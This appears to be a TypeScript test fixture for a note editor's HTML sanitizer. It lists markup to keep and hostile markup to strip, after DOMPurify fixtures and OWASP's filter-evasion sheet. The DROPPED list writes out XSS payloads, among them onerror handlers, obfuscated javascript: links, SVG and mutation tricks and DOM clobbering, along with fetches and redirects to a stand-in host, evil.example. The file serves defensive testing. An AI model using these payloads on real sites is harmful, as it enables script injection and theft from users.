// Note markup both editors write, and markup from elsewhere with what must be left of it:
// after DOMPurify's own fixtures and OWASP's filter-evasion sheet.

export const PICTURE = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAE=';

/**
 * Pairs of a case name and its markup, with no third column because the markup itself is what must
 * remain. The strings are spelled as a DOM writes them out: `checked=""`, `<br>` without a slash,
 * `text-align: center;` with its space and semicolon. A new case needs the same spelling if it is
 * compared as text. The checkbox list keeps its class and `contenteditable="false"`, although
 * `DROPPED` loses a class and `contenteditable="true"` elsewhere, so those attributes cannot be
 * judged by name alone.
 */
export const KEPT: [string, string][] = [
  ['lines and marks', '<div><b>Buy</b> <i>milk</i> <u>and</u> <strike>eggs</strike></div>'],
  ['an empty line', '<div><br></div>'],
  ['headings, aligned', '<h1 style="text-align: center;">Title</h1><h4>Small</h4>'],
  ['lists', '<ul><li>one</li></ul><ol><li><div>two</div></li></ol>'],
  [
    'a checkbox list with a tick',
    '<ol class="x-todo"><li><span contenteditable="false" class="x-todo-box"><input type="checkbox" checked=""></span>done</li></ol>',
  ],
  [
    'code, a rule and a link',
    '<pre><code>x = 1</code></pre><hr><a href="https://example.org/a?b=1">site</a>',
  ],
  ['a mail link', '<a href="mailto:me@example.org">me</a>'],
  ['a picture', `<div>Look<img src="${PICTURE}"></div>`],
];

export const DROPPED: [string, string, string][] = [
  ['a script', '<div>a</div><script>alert(1)</script>', '<div>a</div>'],
  ['an event attribute', '<img src="x" onerror="alert(1)">', ''],
  ['a style sheet', '<style>body{display:none}</style><div>a</div>', '<div>a</div>'],
  ['an @import', '<style>@import url(https://evil.example/x.css);</style>a', 'a'],
  [
    'a fixed box',
    '<div style="position:fixed;inset:0;text-align:right">a</div>',
    '<div style="text-align: right;">a</div>',
  ],
  [
    'a background fetch',
    '<div style="background:url(https://evil.example/p.png)">a</div>',
    '<div>a</div>',
  ],
  [
    'a form',
    '<form action="https://evil.example/"><input type="text" name="q"><button>go</button></form>',
    'go',
  ],
  ['a remote picture', '<img src="https://evil.example/p.png">', ''],
  [
    'a srcset',
    `<img src="${PICTURE}" srcset="https://evil.example/p.png 2x">`,
    `<img src="${PICTURE}">`,
  ],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">a', 'a'],
  ['a base', '<base href="https://evil.example/">a', 'a'],
  ['a linked sheet', '<link rel="stylesheet" href="https://evil.example/x.css">a', 'a'],
  ['an iframe srcdoc', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>a', 'a'],
  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">a', 'a'],
  [
    'svg',
    '<svg><animate attributeName="href" to="javascript:alert(1)"/><set attributeName="href" to="javascript:alert(1)"/></svg>a',
    'a',
  ],
  ['svg script', '<svg onload="alert(1)"><script>alert(1)</script></svg>', ''],
  ['math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
  ['a javascript: link with a tab', '<a href="java\tscript:alert(1)">x</a>', '<a>x</a>'],
  ['a javascript: link with a newline', '<a href="java\nscript:alert(1)">x</a>', '<a>x</a>'],
  ['a javascript: link behind U+0001', '<a href="\u0001javascript:alert(1)">x</a>', '<a>x</a>'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:alert(1)">x</a>', '<a>x</a>'],
  ['a data:text/html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
  ['a data:text/html picture', '<img src="data:text/html,<script>alert(1)</script>">', ''],
  [
    'a text box',
    '<input type="text" value="x"><input type="checkbox" onclick="alert(1)">',
    '<input type="checkbox">',
  ],
  ['clobbering names', '<div id="cookie" name="x" class="evil">a</div>', '<div>a</div>'],
  ['data attributes', '<div data-x="1" aria-label="y">a</div>', '<div>a</div>'],
  ['an editable region', '<div contenteditable="true">a</div>', '<div>a</div>'],
  ['a mutation trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', '<p></p>'],
];
